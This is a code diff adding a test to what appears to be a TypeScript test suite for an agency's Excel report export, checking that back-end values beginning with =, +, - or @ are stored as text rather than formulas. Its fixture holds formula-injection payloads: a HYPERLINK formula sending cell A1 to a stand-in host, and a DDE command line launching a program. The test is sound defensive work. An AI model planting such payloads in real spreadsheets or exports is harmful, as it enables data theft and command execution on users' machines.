@@ -154,4 +154,28 @@ describe('the agency report workbooks', () => {
     const summary = readBack(await workbookOf(byShopSheet([]))).rows;
     expect(summary.map((r) => r.cells[4].text)).toEqual(['ចំនួនបុង']);
   });
+
+  it('cells a back end sent beginning =, +, - or @ read back as texts, not formulas', async () => {
+    const { default: ExcelJS } = await import('exceljs');
+    const hostile = {
+      ...ORDER,
+      order_code: '=HYPERLINK("https://x.example/?"&A1,"open")',
+      sender_phone: '+855 12 888 111',
+      receiver_phone: '-2+3',
+      receiver_address: "@SUM(1+1)*cmd|' /C calc'!A0",
+    };
+    const sheet = detailSheet([shopExpressDetailFromJson(hostile)], currentS(), true);
+    const book = new ExcelJS.Workbook();
+    await book.xlsx.load((await workbookOf(sheet)).buffer as ArrayBuffer);
+    const row = book.getWorksheet('Sheet1')!.getRow(2);
+    const cells = [2, 3, 4, 9].map((c) => row.getCell(c));
+    expect(cells.map((c) => c.value)).toEqual([
+      hostile.order_code,
+      hostile.sender_phone,
+      hostile.receiver_phone,
+      hostile.receiver_address,
+    ]);
+    expect(cells.map((c) => c.type)).toEqual(Array(4).fill(ExcelJS.ValueType.String));
+    expect(cells.map((c) => c.formula)).toEqual(Array(4).fill(undefined));
+  });
 });
